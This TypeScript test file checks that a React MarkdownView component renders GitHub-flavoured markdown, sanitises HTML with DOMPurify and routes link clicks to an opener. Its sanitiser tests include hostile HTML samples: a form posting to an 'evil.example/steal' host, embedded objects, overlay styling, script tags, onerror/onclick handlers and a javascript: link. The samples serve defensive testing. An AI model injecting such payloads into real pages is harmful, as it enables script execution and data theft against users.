import { fireEvent, render } from "@testing-library/react";
import DOMPurify from "dompurify";
import { describe, expect, it, vi } from "vitest";
import { FakeTransport } from "../../testing/fake_transport";
import { setTransport } from "../../ipc/transport";
import { MarkdownView } from "./MarkdownView";

function view(content: string, className?: string) {
  const { container, rerender } = render(<MarkdownView content={content} className={className} />);
  return { block: container.firstElementChild as HTMLElement, rerender };
}

describe("MarkdownView", () => {
  it("renders GFM with single line breaks into one .md block", () => {
    const { block } = view(
      "line one\nline two\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n~~gone~~ and https://example.org\n\n- [x] done\n- [ ] todo",
      "extra",
    );
    expect(block.className).toBe("md extra");
    expect(block.querySelector("p")!.innerHTML).toBe("line one<br>line two");
    expect(block.querySelectorAll("table td")).toHaveLength(2);
    expect(block.querySelector("del")!.textContent).toBe("gone");
    expect(block.querySelector('a[href="https://example.org"]')).not.toBeNull();
    expect([...block.querySelectorAll("li")].map((li) => li.textContent)).toEqual(["☑ done", "☐ todo"]);
  });

  it("lets nothing through that restyles, submits, reloads or embeds; text and links stay", () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", null);
    setTransport(transport);
    const hostile = [
      "<style>body { display: none }</style>",
      '<p style="position: fixed; inset: 0; background: red" class="fixed inset-0 z-[9999]">covered</p>',
      '<form action="https://evil.example/steal"><input name="q" autofocus value="x"><textarea>t</textarea>',
      '<select><option>o</option></select><button formaction="https://evil.example/">Go</button></form>',
      '<iframe srcdoc="<p>inner</p>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
      "<svg><style>* { color: red }</style></svg>",
      "",
      '<span class="md">styled</span> and [the docs](https://docs.example/a)',
      "",
      "```js",
      "let x = 1;",
      "```",
      "",
      "- [x] task",
    ].join("\n");
    const { block } = view(hostile);
    expect(block.querySelectorAll("style, form, input, textarea, select, button, iframe, object, embed")).toHaveLength(0);
    expect(block.querySelectorAll("[style], [class]")).toHaveLength(0);
    expect(block.textContent).toContain("covered");
    expect(block.textContent).toContain("styled");
    expect(block.querySelector("pre code")!.textContent).toBe("let x = 1;\n");
    expect(block.querySelector("pre")!.tabIndex).toBe(0); // scrolls by keyboard too
    fireEvent.click(block.querySelector("a")!);
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([{ url: "https://docs.example/a" }]);
  });

  it.each([
    ["a script element", "hi <script>window.pwned = 1</script>", "script"],
    ["an event handler", '<img src="x.png" onerror="window.pwned = 1">', "[onerror]"],
    ["a handler on a link", '<a href="https://a.b" onclick="window.pwned = 1">x</a>', "[onclick]"],
    ["a javascript: link", "[click](javascript:alert(1))", 'a[href^="javascript"]'],
    ["an iframe", '<iframe src="https://evil.example"></iframe>', "iframe"],
  ])("drops %s", (_name, content, selector) => {
    const { block } = view(content);
    expect(block.querySelector(selector)).toBeNull();
    expect((window as { pwned?: number }).pwned).toBeUndefined();
  });

  it("sends a link click to the opener and stays on the page", () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", null);
    setTransport(transport);
    const { block } = view("see [**the docs**](https://docs.example/a?b=1) or [mail](mailto:x@y.z)");
    const strong = block.querySelector("strong")!;
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    strong.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    fireEvent.click(block.querySelector('a[href^="mailto"]')!);
    fireEvent.click(block.querySelector("p")!); // not a link: nothing
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([
      { url: "https://docs.example/a?b=1" },
      { url: "mailto:x@y.z" },
    ]);
  });

  it("ignores a link the opener refuses, without navigating", async () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", () => {
      throw "url not allowed";
    });
    setTransport(transport);
    const { block } = view("[files](ftp://files.example/a.txt)");
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    block.querySelector("a")!.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([{ url: "ftp://files.example/a.txt" }]);
    await new Promise((r) => setTimeout(r, 0)); // the rejection is swallowed, not reported
  });

  it("parses again only when the content changes", () => {
    const sanitize = vi.spyOn(DOMPurify, "sanitize");
    const { rerender } = view("a");
    rerender(<MarkdownView content="a" className="x" />);
    expect(sanitize).toHaveBeenCalledTimes(1);
    rerender(<MarkdownView content="a b" className="x" />);
    expect(sanitize).toHaveBeenCalledTimes(2);
  });
});
